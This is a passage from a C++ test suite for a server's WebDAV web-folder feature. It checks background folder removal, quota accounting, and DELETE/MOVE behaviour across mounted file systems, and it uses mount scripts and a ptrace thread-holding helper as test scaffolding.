  const auto big = answeredIn("big");
  const bool bigStillBeingRemoved = RemovalUnderWay(stage.Join("share"), "big");
  RecordProperty("smallAnswerMs", std::to_string(WaitMs(small)));
  RecordProperty("bigAnswerMs", std::to_string(WaitMs(big)));
  EXPECT_FALSE(fs::exists(stage.Join("share/big")));
  EXPECT_TRUE(bigStillBeingRemoved) << "the answer waited for the removal of 40,000 files: " << WaitMs(big)
                                    << " ms, " << WaitMs(small) << " ms for 400";
  ASSERT_TRUE(WaitFor([&] { return RemovalsEnded(stage.Join("share")); }, 120000));
  EXPECT_EQ(TreeOf(stage.Join("share")), "kept.txt kept\n");
  Stop();
}

// A reload (SIGHUP) while a folder of 10,000 files is being deleted makes new folder
// objects, which count the usage while the folder is half there; once the removal has
// ended the usage is the disk's, and a PUT that fits the quota by the disk is taken.
// Before, the new objects kept what the removal took away after their count, and such a
// PUT was refused with 507.
TEST_F(WebFoldersProgramTest, AReloadDuringADeleteLeavesTheUsageAsTheDisk) {
  constexpr int kFiles = 10000;
  constexpr int64_t kQuotaKB = 48 * 1024;
  ASSERT_TRUE(MakeTree(stage.Join("share/doomed/"), kFiles));
  ASSERT_TRUE(WriteTestFile(stage.Join("share/kept.txt"), std::string(10000, 'k')));
  Start();
  // Room for the doomed folder's 40 MB of blocks, and a few more.
  const std::string uid = AddShare("/q", "Login=1\nQuota=" + std::to_string(kQuotaKB) + "\n");
  ASSERT_FALSE(uid.empty());
  EXPECT_EQ(Web("alice", {"-X", "PUT", "--data-binary", "first"}, "/q/first.txt").status, 201);  // counted
  Answer deleted;
  std::thread deleter([&] { deleted = Web("alice", {"-X", "DELETE"}, "/q/doomed", "-delete"); });
  ASSERT_TRUE(WaitFor([&] { return EntriesLeft(stage.Join("share/doomed")) < kFiles + 11u; }, 60000));
  Reconfigure();
  // The new objects' first write counts the folder, the removal perhaps half done.
  const int second = Web("alice", {"-X", "PUT", "--data-binary", "second"}, "/q/second.txt").status;
  EXPECT_EQ(second, 201);
  deleter.join();
  EXPECT_EQ(deleted.status, 200);
  ASSERT_TRUE(WaitFor([&] { return RemovalsEnded(stage.Join("share")); }, 120000));

  // Two files that fill the quota by the disk to its last byte, each with its block (in
  // two, each below the largest body taken).
  const int64_t room = kQuotaKB * 1024 - UsageOnDisk(stage.Join("share")) - 2 * 4096 - 1;
  ASSERT_GT(room, 40 * 1024 * 1024);
  for (const int64_t bytes : {room / 2, room - room / 2}) {
    ASSERT_TRUE(WriteTestFile(stage.Join("fits.bin"), std::string(static_cast<size_t>(bytes), 'f')));
    const std::string name = bytes == room / 2 ? "fits1.bin" : "fits2.bin";
    EXPECT_EQ(Web("alice", {"-X", "PUT", "--data-binary", "@" + stage.Join("fits.bin")}, "/q/" + name).status / 100, 2) << name;
    EXPECT_EQ(fs::exists(stage.Join("share/" + name)) ? static_cast<int64_t>(fs::file_size(stage.Join("share/" + name))) : -1, bytes);
  }
  const std::string list = Admin("WEBFOLDERGETLIST").body;
  std::smatch size;
  ASSERT_TRUE(std::regex_search(list, size, std::regex(" size=\"([0-9]+)\""))) << list;
  EXPECT_EQ(std::stoll(size[1]), UsageOnDisk(stage.Join("share")) / 1024) << list;
  Stop();
}

// WEBFOLDERCLEAR of a folder of 100,000 files holds SMTP greetings no longer than that of a
// folder of 50 (before, it removed them on the main loop and the greetings waited
// seconds); both folders are empty afterwards, and what lay in them is out of reach at
// once.
TEST_F(WebFoldersProgramTest, ClearingAFolderHoldsNoOtherClient) {
  ASSERT_TRUE(MakeTree(stage.Join("big/"), 100000));
  ASSERT_TRUE(MakeTree(stage.Join("small/"), 50));
  Start();
  const std::string big = AddFolder("/big", stage.Join("big"), "Login=1\n");
  const std::string small = AddFolder("/small", stage.Join("small"), "Login=1\n");
  ASSERT_FALSE(big.empty());
  ASSERT_FALSE(small.empty());
  const auto cleared = [&](const std::string& uid, const std::string& uri) {
    Answer answer;
    const GreetingWaits waits = GreetingWaitsBeside(program.SMTPPort(), [&] { answer = Admin("WEBFOLDERCLEAR", uid + "\n"); });
    EXPECT_EQ(answer.status, 200) << uri << " " << answer.body;
    EXPECT_EQ(Web("alice", {"-X", "PROPFIND", "-H", "Depth: 0"}, uri + "/part0/").status, 404) << uri;
    return waits;
  };
  const GreetingWaits smallClear = cleared(small, "/small");
  const GreetingWaits bigClear = cleared(big, "/big");
  ExpectGreetingsLike(bigClear, smallClear);
  ASSERT_TRUE(WaitFor([&] { return RemovalsEnded(stage.Join("big")) && RemovalsEnded(stage.Join("small")); }, 120000));
  EXPECT_TRUE(fs::is_empty(stage.Join("big")));
  EXPECT_TRUE(fs::is_empty(stage.Join("small")));
  Stop();
}

// Folders and files of 1 MB each deleted while usage counts walk a folder of 60,000
// entries (a WEBFOLDERGETLIST, which asks a count, before each DELETE) are taken off the
// usage once: once the removals (and with them the counts) have ended, the usage is the
// disk's, a PUT that would reach the quota by the disk is refused and one a byte smaller
// taken, as beside the same DELETEs in a folder that is counted in an instant (the
// control). Before, what a walk had passed came off a second time when the remover took
// it away: the usage ended megabytes below the disk and the PUT beyond the quota was
// taken.
TEST_F(WebFoldersProgramTest, WhatADeleteTakesWhileACountWalksComesOffOnce) {
  constexpr int kDoomed = 5;
  constexpr int64_t kRoomKB = 4096;
  const std::string halfMegabyte(512 * 1024, 'm');
  std::map<std::string, int64_t> kept;
  for (const char* name : {"quiet", "walked"}) {
    const std::string folder = stage.Join(name) + "/";
    fs::create_directories(folder);
    if (std::string(name) == "walked") {
      ASSERT_TRUE(MakeTree(folder + "big/", 60000));
    }
    ASSERT_TRUE(WriteTestFile(folder + "kept.txt", "kept"));
    kept[name] = UsageOnDisk(folder);
    for (int n = 0; n < kDoomed; ++n) {
      const std::string doomed = folder + "doomed" + std::to_string(n) + "/";
      fs::create_directories(doomed + "inner");
      ASSERT_TRUE(WriteTestFile(doomed + "inner/a.bin", halfMegabyte));
      ASSERT_TRUE(WriteTestFile(doomed + "b.bin", halfMegabyte));
      ASSERT_TRUE(WriteTestFile(folder + "file" + std::to_string(n) + ".bin", halfMegabyte + halfMegabyte));
    }
  }
  Start();
  const auto doomed = [&](const std::string& uri) {
    std::vector<std::string> paths;
    for (int n = 0; n < kDoomed; ++n) {
      paths.push_back(uri + "/doomed" + std::to_string(n));
      paths.push_back(uri + "/file" + std::to_string(n) + ".bin");
    }
    return paths;
  };
  const auto expectTheDisk = [&](const std::string& name, int64_t quotaKB) {
    const std::string folder = stage.Join(name);
    ASSERT_TRUE(WaitFor([&] { return RemovalsEnded(folder); }, 120000)) << name;
    EXPECT_EQ(UsageOnDisk(folder), kept[name]) << name;
    EXPECT_EQ(ListedSizeKB(Admin("WEBFOLDERGETLIST").body, "/" + name), kept[name] / 1024) << name;
    // Room for the bytes and the block of one file, up to the quota: the sum must stay below.
    const int64_t room = quotaKB * 1024 - kept[name] - 4096;
    ASSERT_TRUE(WriteTestFile(stage.Join("room.bin"), std::string(static_cast<size_t>(room), 'r')));
    EXPECT_EQ(Web("alice", {"-X", "PUT", "--data-binary", "@" + stage.Join("room.bin")}, "/" + name + "/over.bin").status, 507)
        << name;
    ASSERT_TRUE(WriteTestFile(stage.Join("room.bin"), std::string(static_cast<size_t>(room - 1), 'r')));
    EXPECT_EQ(Web("alice", {"-X", "PUT", "--data-binary", "@" + stage.Join("room.bin")}, "/" + name + "/fits.bin").status, 201)
        << name;
  };
  for (const char* name : {"quiet", "walked"}) {
    SCOPED_TRACE(name);
    const int64_t quotaKB = kept[name] / 1024 + kRoomKB;
    ASSERT_FALSE(AddFolder(std::string("/") + name, stage.Join(name), "Login=1\nQuota=" + std::to_string(quotaKB) + "\n").empty());
    if (std::string(name) == "quiet") {
      std::vector<std::vector<std::string>> deletes;
      for (const std::string& path : doomed("/quiet")) deletes.push_back({"-X", "DELETE", path});
      for (const Answer& answer : WebAll("alice", deletes)) EXPECT_EQ(answer.status, 200);
    } else {
      for (const std::string& path : doomed("/walked")) {
        EXPECT_EQ(Admin("WEBFOLDERGETLIST").status, 200);
        EXPECT_EQ(Web("alice", {"-X", "DELETE"}, path).status, 200) << path;
      }
    }
    expectTheDisk(name, quotaKB);
  }
  Stop();
}

// Folders on file systems mounted below a published folder, a tmpfs and a bind mount of
// a folder of the same disk, are deleted and moved as any other: each DELETE hides its
// folder on its own file system and the removal ends there, a MOVE inside a mount is a
// rename, what a stop left in a mount's hidden place goes after the start, and the usage
// is the disk's. A folder MOVE out of a mount, which would copy its whole tree, answers
// 502 and moves nothing. Before, each of these DELETEs answered 403 and removed nothing
// (the rename into the hidden place at the folder's root crossed the mount), and the
// MOVE out answered 403.
TEST_F(WebFoldersProgramTest, FoldersOnMountedFileSystemsAreDeletedAndMovedAsAnyOther) {
  fs::create_directories(stage.Join("share/disk"));
  fs::create_directories(stage.Join("share/bound"));
  ASSERT_TRUE(MakeTree(stage.Join("elsewhere/sub/"), 200));
  ASSERT_TRUE(MakeTree(stage.Join("elsewhere/x/"), 20));
  ASSERT_TRUE(MakeTree(stage.Join("elsewhere/") + kWebFolderRemovalsName + "/4/left/", 100));
  StartWithMounts(
      "mount -t tmpfs -o size=16m disk \"$0/share/disk\"\n"
      "mkdir -p \"$0/share/disk/sub/deep\" \"$0/share/disk/a/in\" \"$0/share/disk/out\"\n"
      "echo on the disk > \"$0/share/disk/sub/deep/f.txt\"\n"
      "echo a > \"$0/share/disk/a/in/a.txt\"\n"
      "mount --bind \"$0/elsewhere\" \"$0/share/bound\"\n");
  ASSERT_FALSE(AddShare("/share", "Login=1\nQuota=100000\n").empty());
  const std::string share = Seen(stage.Join("share"));
  ASSERT_TRUE(fs::exists(share + "/disk/sub/deep/f.txt"));
  const auto move = [&](const std::string& from, const std::string& to) {
    return Web("alice", {"-X", "MOVE", "-H", "Destination: " + to}, from).status;
  };
  EXPECT_EQ(Web("alice", {"-X", "DELETE"}, "/share/disk/sub").status, 200);
  EXPECT_EQ(Web("alice", {"-X", "DELETE"}, "/share/bound/sub").status, 200);
  EXPECT_EQ(Web("alice", {"-X", "DELETE"}, "/share/bound/x/part3").status, 200);
  EXPECT_EQ(move("/share/disk/a", "/share/disk/b"), 200);
  EXPECT_EQ(move("/share/bound/x", "/share/bound/y"), 200);
  const Answer across = Web("alice", {"-X", "MOVE", "-H", "Destination: /share/out"}, "/share/disk/out");
  EXPECT_EQ(across.status, 502);
  EXPECT_NE(across.body.find("/share/out lies on another file system than /share/disk/out"), std::string::npos)
      << across.body;
  ASSERT_TRUE(WaitFor([&] { return RemovalsEnded(share); }, 120000));
  EXPECT_FALSE(fs::exists(stage.Join("elsewhere/sub")));
  EXPECT_FALSE(fs::exists(stage.Join("elsewhere/") + kWebFolderRemovalsName));
  EXPECT_FALSE(fs::exists(share + "/out"));
  EXPECT_EQ(ReadTestFile(share + "/disk/b/in/a.txt"), "a\n");
  EXPECT_TRUE(fs::is_directory(share + "/disk/out"));
  // The bind mount's folder keeps the nine parts not deleted, two files each.
  EXPECT_EQ(EntriesLeft(share + "/bound"), 1 + 9 * 3u);
  EXPECT_FALSE(fs::exists(share + "/bound/y/part3"));
  EXPECT_EQ(ListedSizeKB(Admin("WEBFOLDERGETLIST").body, "/share"), UsageOnDisk(share) / 1024);
  Stop();
}

// A folder that is a mount point or holds one is never hidden away: its DELETE answers
// 409 naming the mount point, and nothing is removed; a removal a stop left in the hidden
// place with a mount point in it removes what it can and gives the rest back where a
// client sees it, the log saying what and why, and a reload tries nothing again; a
// WEBFOLDERCLEAR clears all else and the log says what stayed and why; the usage is the
// disk's. Before, the DELETE answered 200 and the mount stayed mounted in the hidden
// place for ever, counted, and retried at every reload, and the clear answered 500 with
// no reason logged.
TEST_F(WebFoldersProgramTest, AMountPointIsNeverHiddenAway) {
  const std::string hidden = std::string("share/") + kWebFolderRemovalsName;
  fs::create_directories(stage.Join("share/holder/inner"));
  ASSERT_TRUE(WriteTestFile(stage.Join("share/holder/kept.txt"), "kept"));
  fs::create_directories(stage.Join(hidden + "/7/old/m"));
  ASSERT_TRUE(WriteTestFile(stage.Join(hidden + "/7/old/gone.txt"), "gone"));
  ASSERT_TRUE(WriteTestFile(stage.Join("share/plain.txt"), "plain"));
  StartWithMounts("mount -t tmpfs -o size=1m held \"$0/share/holder/inner\"\n"
                  "echo held > \"$0/share/holder/inner/h.txt\"\n"
                  "mount -t tmpfs -o size=1m old \"$0/" + hidden + "/7/old/m\"\n"
                  "echo old > \"$0/" + hidden + "/7/old/m/o.txt\"\n");
  const std::string uid = AddShare("/share", "Login=1\n");
  ASSERT_FALSE(uid.empty());
  const std::string share = Seen(stage.Join("share"));
  ASSERT_TRUE(WaitFor([&] { return RemovalsEnded(share); }, 120000));
  EXPECT_EQ(ReadTestFile(share + "/old/m/o.txt"), "old\n");
  EXPECT_FALSE(fs::exists(share + "/old/gone.txt"));

  const Answer holder = Web("alice", {"-X", "DELETE"}, "/share/holder");
  EXPECT_EQ(holder.status, 409);
  EXPECT_NE(holder.body.find("/share/holder/inner"), std::string::npos) << holder.body;
  EXPECT_EQ(Web("alice", {"-X", "DELETE"}, "/share/holder/inner").status, 409);
  EXPECT_EQ(ReadTestFile(share + "/holder/inner/h.txt"), "held\n");
  EXPECT_EQ(ReadTestFile(share + "/holder/kept.txt"), "kept");
  EXPECT_TRUE(RemovalsEnded(share));
  EXPECT_TRUE(WebFoldersLogHas("a file system is mounted there; what is left is back at " + stage.Join("share/old"))) << WebFoldersLog();
  Reconfigure();
  EXPECT_EQ(Web("alice", {"-X", "PROPFIND", "-H", "Depth: 0"}, "/share/old/m/o.txt").status, 207);
  EXPECT_EQ(CountInWebFoldersLog("Could not remove"), 1u);

  EXPECT_EQ(Admin("WEBFOLDERCLEAR", uid + "\n").status, 500);
  EXPECT_TRUE(WebFoldersLogHas("Could not clear the web folder " + uid + " (" + stage.Join("share") +
                               "): " + stage.Join("share/holder") + ": a file system is mounted at " +
                               stage.Join("share/holder/inner"))) << WebFoldersLog();
  ASSERT_TRUE(WaitFor([&] { return RemovalsEnded(share); }, 120000));
  EXPECT_EQ(TreeOf(share), "holder /\nholder/inner /\nholder/inner/h.txt held\n\nholder/kept.txt kept\nold /\nold/m /\nold/m/o.txt old\n\n");
  EXPECT_EQ(ListedSizeKB(Admin("WEBFOLDERGETLIST").body, "/share"), UsageOnDisk(share) / 1024);
  Stop();
}

// Definitions stored before addresses were kept in one spelling ("//old1", "/old%32",
// "/caf%C3%A9", "/old3/.") are brought to it when loaded, and saved so: each folder is
// reached at its plain address, a WEBFOLDERADD of one of them is refused as taken, and
// the next start reads them as they are (the escape of "/caf%C3%A9" decoded once, never
// twice). An old spelling whose plain form another folder has is not loaded, and the log
// says why, and so is one brought to an address inside another folder's tree (its
// sub-folder stays that folder's). Before, "//old1" was reached by no spelling, the others only by double-escaped
// ones, and a new "/old1" was taken beside "//old1".
TEST_F(WebFoldersProgramTest, AddressesStoredInOldSpellingsAreBroughtToThePlainOne) {
  const auto define = [&](const std::string& uid, const std::string& uri, const std::string& mark) {
    fs::create_directories(stage.Join(uid));
    return WriteTestFile(program.Path("data/webfolders/" + uid + ".dat"),
                         "<webfolder uid=\"" + uid + "\" login=\"1\" enable=\"1\" browse=\"1\" uri=\"" + uri + "\" name=\"" +
                             uid + "\" owner=\"Administrator\" quota=\"1048576\"" + mark + ">\n\t<path>" + stage.Join(uid) +
                             "</path>\r\n</webfolder>\r\n");
  };
  fs::create_directories(program.Path("data/webfolders"));
  ASSERT_TRUE(define("one", "//old1", ""));
  ASSERT_TRUE(define("two", "/old%32", ""));
  ASSERT_TRUE(define("cafe", "/caf%C3%A9", ""));
  ASSERT_TRUE(define("three", "/old3/.", ""));
  ASSERT_TRUE(define("dup", "/dup", " plainuri=\"1\""));
  ASSERT_TRUE(define("dupold", "//DUP", ""));
  ASSERT_TRUE(define("nested", "//dup/sub", ""));
  fs::create_directories(stage.Join("dup/sub"));
  const std::pair<const char*, const char*> reached[] = {
      {"one", "/old1"}, {"two", "/old2"}, {"cafe", "/caf%C3%A9"}, {"three", "/old3"}, {"dup", "/dup"}};
  for (int run = 0; run < 2; ++run) {
    SCOPED_TRACE("start " + std::to_string(run + 1));
    Start();
    const std::string list = Admin("WEBFOLDERGETLIST").body;
    for (const char* uri : {"/old1\"", "/old2\"", "/caf&#233;\"", "/old3\"", "/dup\""}) {
      EXPECT_NE(list.find(std::string(" uri=\"") + uri), std::string::npos) << uri << "\n" << list;
    }
    EXPECT_EQ(list.find("dupold"), std::string::npos) << list;
    EXPECT_TRUE(WebFoldersLogHas("dupold.dat not loaded: its address /DUP is the folder data/webfolders/dup.dat's")) << WebFoldersLog();
    // An old spelling brought inside another folder's tree stays dormant: the sub-folder
    // is still its folder's.
    EXPECT_TRUE(WebFoldersLogHas("nested.dat not loaded: its address /dup/sub lies inside the folder data/webfolders/dup.dat's"))
        << WebFoldersLog();
    EXPECT_EQ(Web("alice", {"-X", "PUT", "--data-binary", "in dup"}, "/dup/sub/run" + std::to_string(run) + ".txt").status, 201);
    EXPECT_EQ(ReadTestFile(stage.Join("dup/sub/run" + std::to_string(run) + ".txt")), "in dup");
    for (const auto& [uid, uri] : reached) {
      const std::string name = "run" + std::to_string(run) + ".txt";
      EXPECT_EQ(Web("alice", {"-X", "PUT", "--data-binary", uid}, std::string(uri) + "/" + name).status, 201) << uri;
      EXPECT_EQ(ReadTestFile(stage.Join(std::string(uid) + "/" + name)), uid) << uri;
      EXPECT_EQ(Admin("WEBFOLDERADD", "Name=Again\nURI=" + std::string(uri) + "\nPath=" + stage.Join("dup") + "\nEnable=1\n").status,
                400)
          << uri;
    }
    EXPECT_NE(ReadTestFile(program.Path("data/webfolders/one.dat")).find(" uri=\"/old1\""), std::string::npos);
    EXPECT_NE(ReadTestFile(program.Path("data/webfolders/cafe.dat")).find(" uri=\"/caf&#233;\""), std::string::npos);
    EXPECT_NE(ReadTestFile(program.Path("data/webfolders/cafe.dat")).find(" plainuri=\"1\""), std::string::npos);
    EXPECT_EQ(ReadTestFile(program.Path("data/webfolders/dupold.dat")).find("plainuri"), std::string::npos);
    Stop();
  }
}

// A file of whole megabytes, written at the stage's speed rather than as a hole, so that
// a copy reads bytes.
void WriteBigFile(const std::string& path, int64_t bytes) {
  const std::string block(1024 * 1024, 'b');
  std::ofstream big(path, std::ios::binary);
  for (int64_t written = 0; written < bytes; written += static_cast<int64_t>(block.size())) big << block;
}

// A COPY of a big file on one disk, and a file MOVE from that disk into a tmpfs mounted
// below the folder (a copy too), hold SMTP greetings no longer than the MOVE of the same
// file by a rename (the control): the bytes are copied on a worker thread and each
// request is answered once its copy has landed, the copy whole and the source of the
// move gone, and the usage is the disk's. Before, both copied on the main loop: the
// greetings waited as long as the copy took.
TEST_F(WebFoldersProgramTest, CopiesOfABigFileHoldNoOtherClient) {
  constexpr int64_t kBytes = 512LL * 1024 * 1024;
  WriteBigFile(stage.Join("share/big.bin"), kBytes);
  // On the disk before the program starts: the stage's own writing is no part of what
  // the greetings are judged by.
  ASSERT_EQ(RunProgram({"sync"}).exitCode, 0);
  StartWithMounts("mkdir -p \"$0/share/mem\"\nmount -t tmpfs -o size=600m mem \"$0/share/mem\"\n");
  ASSERT_FALSE(AddShare("/share", "Login=1\nQuota=100000000\n").empty());
  const std::string share = Seen(stage.Join("share"));
  const auto transfer = [&](const char* method, const std::string& from, const std::string& to) {
    Answer answer;
    const GreetingWaits waits = GreetingWaitsBeside(program.SMTPPort(), [&] {
      answer = Web("alice", {"-X", method, "-H", "Destination: /share/" + to}, "/share/" + from);
    });
    EXPECT_EQ(answer.status, 200) << method << " " << to;
    EXPECT_EQ(fs::exists(share + "/" + to) ? static_cast<int64_t>(fs::file_size(share + "/" + to)) : -1, kBytes) << to;
    return waits;
  };
  const GreetingWaits renamed = transfer("MOVE", "big.bin", "renamed.bin");
  const GreetingWaits copied = transfer("COPY", "renamed.bin", "copy.bin");
  const GreetingWaits moved = transfer("MOVE", "copy.bin", "mem/moved.bin");
  ExpectGreetingsLike(copied, renamed);
  ExpectGreetingsLike(moved, renamed);
  EXPECT_FALSE(fs::exists(share + "/copy.bin"));
  // The moved file's source goes on the remover's thread.
  ASSERT_TRUE(WaitFor([&] { return RemovalsEnded(share); }, 120000));
  ASSERT_TRUE(WaitFor([&] { return ListedSizeKB(Admin("WEBFOLDERGETLIST").body, "/share") == UsageOnDisk(share) / 1024; }, 60000))
      << ListedSizeKB(Admin("WEBFOLDERGETLIST").body, "/share") << " " << UsageOnDisk(share) / 1024;
  Stop();
}

// A file MOVE out of a read-only mount below the folder cannot remove its source: it
// answers 403, takes its copy away again (the file it would have replaced stays as it
// was), and twelve of them leave the usage the disk's and within the quota; the same
// MOVE out of a writable mount of the same kind (the control) moves. Before, each
// answered 200 with the source left in place and its copy uncharged, far past the quota.
TEST_F(WebFoldersProgramTest, AMoveWhoseSourceStaysIsNoSuccess) {
  const std::string megabytes(4 * 1024 * 1024, 'r');
  fs::create_directories(stage.Join("outside/ro"));
  fs::create_directories(stage.Join("outside/rw"));
  fs::create_directories(stage.Join("share/ro"));
  fs::create_directories(stage.Join("share/rw"));
  ASSERT_TRUE(WriteTestFile(stage.Join("outside/ro/stays.bin"), megabytes));
  ASSERT_TRUE(WriteTestFile(stage.Join("outside/rw/goes.bin"), megabytes));
  ASSERT_TRUE(WriteTestFile(stage.Join("share/kept.bin"), "kept"));
  StartWithMounts("mount --bind \"$0/outside/ro\" \"$0/share/ro\"\n"
                  "mount -o remount,bind,ro \"$0/share/ro\"\n"
                  "mount --bind \"$0/outside/rw\" \"$0/share/rw\"\n");
  // Room for the files as they are and two more of them.
  const std::string share = Seen(stage.Join("share"));
  const int64_t quotaKB = UsageOnDisk(share) / 1024 + 2 * 4096 + 64;
  ASSERT_FALSE(AddShare("/share", "Login=1\nQuota=" + std::to_string(quotaKB) + "\n").empty());
  const auto move = [&](const std::string& from, const std::string& to) {
    return Web("alice", {"-X", "MOVE", "-H", "Destination: /share/" + to}, "/share/" + from).status;
  };
  for (int n = 0; n < 12; ++n) EXPECT_EQ(move("ro/stays.bin", "out" + std::to_string(n) + ".bin"), 403) << n;
  EXPECT_EQ(move("ro/stays.bin", "kept.bin"), 403);
  EXPECT_EQ(move("rw/goes.bin", "gone.bin"), 200);
  EXPECT_EQ(TreeOf(share + "/ro"), "stays.bin " + std::to_string(megabytes.size()) + " bytes\n");
  EXPECT_EQ(ReadTestFile(share + "/kept.bin"), "kept");
  EXPECT_EQ(ReadTestFile(share + "/gone.bin"), megabytes);
  EXPECT_FALSE(fs::exists(share + "/rw/goes.bin"));
  for (int n = 0; n < 12; ++n) EXPECT_FALSE(fs::exists(share + "/out" + std::to_string(n) + ".bin")) << n;
  EXPECT_TRUE(RemovalsEnded(share));
  EXPECT_EQ(ListedSizeKB(Admin("WEBFOLDERGETLIST").body, "/share"), UsageOnDisk(share) / 1024);
  Stop();
}

// A folder that is mounted a second time inside the published folder (a bind mount of
// it) is not deleted: its DELETE answers 409 naming the second mount, and a PUT through
// that mount lands where every client sees it; a folder mounted nowhere else (the
// control) is deleted. Before, the DELETE answered 200 and a PUT and MKCOL through the
// second mount were answered and then removed with the folder.
TEST_F(WebFoldersProgramTest, AFolderMountedASecondTimeIsNotDeleted) {
  fs::create_directories(stage.Join("share/a/in"));
  fs::create_directories(stage.Join("share/b"));
  fs::create_directories(stage.Join("share/plain"));
  ASSERT_TRUE(WriteTestFile(stage.Join("share/a/in/f.txt"), "f"));
  StartWithMounts("mount --bind \"$0/share/a\" \"$0/share/b\"\n");
  ASSERT_FALSE(AddShare("/share", "Login=1\n").empty());
  const std::string share = Seen(stage.Join("share"));
  const Answer bound = Web("alice", {"-X", "DELETE"}, "/share/a");
  EXPECT_EQ(bound.status, 409) << WebFoldersLog();
  EXPECT_NE(bound.body.find("/share/b"), std::string::npos) << bound.body;
  EXPECT_EQ(Web("alice", {"-X", "PUT", "--data-binary", "new"}, "/share/b/new.txt").status, 201);
  EXPECT_EQ(Web("alice", {"-X", "MKCOL"}, "/share/b/made").status, 200);
  EXPECT_EQ(ReadTestFile(share + "/a/new.txt"), "new");
  EXPECT_TRUE(fs::is_directory(share + "/a/made"));
  EXPECT_EQ(ReadTestFile(share + "/a/in/f.txt"), "f");
  EXPECT_EQ(Web("alice", {"-X", "DELETE"}, "/share/plain").status, 200);
  EXPECT_FALSE(fs::exists(share + "/plain"));
  Stop();
}

// Where the mount table cannot be read (hidden here by an empty file mounted over it),
// the DELETE of a folder holding a tmpfs leaves the tmpfs's files alone: the removal
// stops where another file system begins and gives what is left back (207 naming the
// folder); the folder's own file goes. Before, every folder was taken as holding no
// mount and the mounted file system was emptied.
TEST_F(WebFoldersProgramTest, WithoutTheMountTableNoRemovalCrossesAFileSystem) {
  fs::create_directories(stage.Join("share/holder/inner"));
  ASSERT_TRUE(WriteTestFile(stage.Join("share/holder/own.txt"), "own"));
  StartWithMounts("mount -t tmpfs -o size=1m held \"$0/share/holder/inner\"\n"
                  "echo held > \"$0/share/holder/inner/h.txt\"\n"
                  "mount --bind /dev/null /proc/$$/mountinfo\n");
  ASSERT_FALSE(AddShare("/share", "Login=1\n").empty());
  const std::string share = Seen(stage.Join("share"));
  const Answer answer = Web("alice", {"-X", "DELETE"}, "/share/holder");
  EXPECT_EQ(answer.status, 207);
  EXPECT_NE(answer.body.find("/share/holder"), std::string::npos) << answer.body;
  EXPECT_EQ(ReadTestFile(share + "/holder/inner/h.txt"), "held\n");
  EXPECT_FALSE(fs::exists(share + "/holder/own.txt"));
  ASSERT_TRUE(WaitFor([&] { return RemovalsEnded(share); }, 120000));
  Stop();
}

// A folder found where the hidden place of removals belongs that holds what the program
// never puts there (a user's folder that a file system ignoring case takes for it) is
// never emptied: the start leaves it alone and says so, and a DELETE that would hide a
// folder there is refused; a hidden place holding only what a removal left (the
// control) is resumed and emptied.
TEST_F(WebFoldersProgramTest, AUsersFolderIsNeverTakenForTheHiddenPlace) {
  const std::string taken = stage.Join("share/") + kWebFolderRemovalsName;
  const std::string ours = stage.Join("other/") + kWebFolderRemovalsName;
  fs::create_directories(taken + "/7");
  ASSERT_TRUE(WriteTestFile(taken + "/report.txt", "the user's"));
  fs::create_directories(stage.Join("share/doomed"));
  ASSERT_TRUE(MakeTree(ours + "/7/left/", 20));
  Start();
  ASSERT_FALSE(AddShare("/share", "Login=1\n").empty());
  ASSERT_FALSE(AddFolder("/other", stage.Join("other"), "Login=1\n").empty());
  ASSERT_TRUE(WaitFor([&] { return RemovalsEnded(stage.Join("other")); }, 120000));
  EXPECT_EQ(Web("alice", {"-X", "DELETE"}, "/share/doomed").status, 403);
  EXPECT_TRUE(WebFoldersLogHas(taken + ": not the program's folder (left alone)")) << WebFoldersLog();
  Reconfigure();
  EXPECT_EQ(ReadTestFile(taken + "/report.txt"), "the user's");
  EXPECT_TRUE(fs::is_directory(taken + "/7"));
  EXPECT_TRUE(fs::is_directory(stage.Join("share/doomed")));
  EXPECT_EQ(CountInWebFoldersLog("not the program's folder (left alone)"), 1u);
  Stop();
}

// A removal that a stop cut short on a share that is mounted again only after the start
// (a tmpfs mounted below the folder once the program runs) is resumed when a count first
// meets it: what it left goes, and the usage is the disk's, with no reload. Before, it
// stayed hidden and charged until an administrator's reload.
TEST_F(WebFoldersProgramTest, ALeftoverOnAShareMountedLaterIsResumed) {
  fs::create_directories(stage.Join("share/later"));
  ASSERT_TRUE(WriteTestFile(stage.Join("share/kept.txt"), "kept"));
  // The mount waits for the test's word, in the program's own namespace.
  StartWithMounts(std::string("( n=0; while [ ! -e \"$0/go\" ] && [ $n -lt 1200 ]; do sleep 0.1; n=$((n+1)); done\n"
                              "  mount -t tmpfs -o size=16m later \"$0/share/later\"\n"
                              "  mkdir -p \"$0/share/later/") + kWebFolderRemovalsName + "/4/left\"\n"
                  "  head -c 1048576 /dev/zero > \"$0/share/later/" + kWebFolderRemovalsName + "/4/left/big.bin\"\n"
                  "  echo stays > \"$0/share/later/stays.txt\"\n"
                  "  touch \"$0/mounted\" ) &\n");
  ASSERT_FALSE(AddShare("/share", "Login=1\nQuota=100000\n").empty());
  const std::string share = Seen(stage.Join("share"));
  EXPECT_TRUE(RemovalsEnded(share));
  ASSERT_TRUE(WriteTestFile(stage.Join("go"), ""));
  ASSERT_TRUE(WaitFor([&] { return fs::exists(stage.Join("mounted")); }, 120000));
  ASSERT_TRUE(fs::exists(share + "/later/stays.txt"));
  EXPECT_EQ(Admin("WEBFOLDERGETLIST").status, 200);
  ASSERT_TRUE(WaitFor([&] { return RemovalsEnded(share); }, 120000));
  EXPECT_EQ(ReadTestFile(share + "/later/stays.txt"), "stays\n");
  ASSERT_TRUE(WaitFor([&] { return ListedSizeKB(Admin("WEBFOLDERGETLIST").body, "/share") == UsageOnDisk(share) / 1024; }, 60000))
      << ListedSizeKB(Admin("WEBFOLDERGETLIST").body, "/share") << " " << UsageOnDisk(share) / 1024;
  Stop();
}

// A thread of the program held still (ptrace) while the test does what clients do
// meanwhile: the work it would do waits, every other thread of the program goes on.
// Held idle, it is held only where it waits for work (a futex wait), so that it holds no
// lock another thread needs; held anywhere, where it is. The test's thread that holds it
// releases it.
class HeldThread {
 public:
  HeldThread(int processId, const std::string& threadName)
      : pid(processId), name(threadName.substr(0, 15)) {}
  ~HeldThread() { Release(); }
  HeldThread(const HeldThread&) = delete;
  HeldThread& operator=(const HeldThread&) = delete;

  bool HoldIdle() { return WaitFor([&] { return Seize(true); }, 60000); }
  bool HoldAnywhere() { return Seize(false); }
  void Release() {
    if (tid != 0) ptrace(PTRACE_DETACH, tid, nullptr, nullptr);
    tid = 0;
  }

 private:
  std::string TaskFile(int thread, const char* file) const {
    return "/proc/" + std::to_string(pid) + "/task/" + std::to_string(thread) + "/" + file;
  }
  int Find() const {
    std::error_code error;
